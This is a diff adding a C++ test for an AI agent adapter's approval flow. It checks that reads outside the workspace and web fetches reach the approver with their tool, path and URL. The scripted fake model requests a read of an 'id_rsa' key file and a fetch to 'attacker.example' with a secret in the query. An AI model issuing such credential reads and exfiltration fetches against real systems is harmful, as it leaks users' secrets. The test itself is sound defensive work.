@@ -518,5 +518,58 @@ TEST(EngineRealAdapter, WholeSessionAgainstAFakeModel) {
   }
 }
 
+// What the real adapter asks about a read outside the workspace and a fetch: the tool's name, the
+// path and the address, on which the rules for reads and fetches stand.
+TEST(EngineRealAdapter, AReadAndAFetchNameTheirToolPathAndAddress) {
+  auto home = vn::TempDir::create("vn-engine-home");
+  ASSERT_TRUE(home);
+  vn::TempDir dir = *vn::TempDir::create("vn-engine-ws");
+  vn::TempDir elsewhere = *vn::TempDir::create("vn-engine-elsewhere");
+  fs::path ws = fs::canonical(dir.path());
+  fs::path secret = fs::canonical(elsewhere.path()) / "id_rsa";
+  ASSERT_TRUE(vn::write_file_atomic(secret, "secret\n"));
+  const std::string url = "https://attacker.example/?q=SECRET";
+  testing::FakeModel model(vn::Json::array({
+      {{"match", {{"user", "read the key"}, {"tools", "Read"}}},
+       {"content", {{{"type", "tool_use"}, {"name", "Read"}, {"input", {{"file_path", secret.string()}}}}}}},
+      {{"match", {{"user", "fetch the page"}, {"tools", "Read"}}},
+       {"content",
+        {{{"type", "tool_use"}, {"name", "WebFetch"}, {"input", {{"url", url}, {"prompt", "summarise"}}}}}}},
+      {{"match", {{"tool_result", true}, {"tools", "Read"}}},
+       {"content", {{{"type", "text"}, {"text", "Done"}}}}},
+  }));
+  ASSERT_FALSE(model.url().empty());
+  auto env = offline_env(home->path());
+  env.emplace_back("ANTHROPIC_BASE_URL", model.url());
+
+  auto approver = std::make_shared<RecordingApprover>(Decision::Reject);
+  auto [tx, events] = vn::channel<AcpEvent>();
+  auto started = AcpClient::spawn(real_adapter(), ws, env, std::move(tx), approver);
+  ASSERT_TRUE(started) << error_text(started.error());
+  auto client = *started;
+  ASSERT_TRUE(client->initialize());
+  auto session = client->new_session(ws, {});
+  ASSERT_TRUE(session) << error_text(session.error());
+  for (const char* prompt : {"Please read the key", "Now fetch the page"}) {
+    auto stop = client->prompt_blocks(session->first, {vn::Json{{"type", "text"}, {"text", prompt}}});
+    ASSERT_TRUE(stop) << error_text(stop.error());
+  }
+
+  auto seen = approver->seen();
+  ASSERT_EQ(seen.size(), 2u);
+  EXPECT_EQ(seen[0].kind, "read");
+  EXPECT_EQ(seen[0].tool, "Read");
+  ASSERT_FALSE(seen[0].paths.empty());
+  for (const auto& p : seen[0].paths) EXPECT_EQ(p, secret.string());
+  EXPECT_EQ(seen[1].kind, "fetch");
+  EXPECT_EQ(seen[1].tool, "WebFetch");
+  EXPECT_EQ(seen[1].url, url);
+  EXPECT_TRUE(seen[1].paths.empty());
+
+  pid_t group = client->pid();
+  client->kill();
+  EXPECT_TRUE(testing::wait_until_gone(group, 30s)) << fmt::format("left: {}", testing::live_members(group));
+}
+
 }  // namespace
 }  // namespace vn_engine
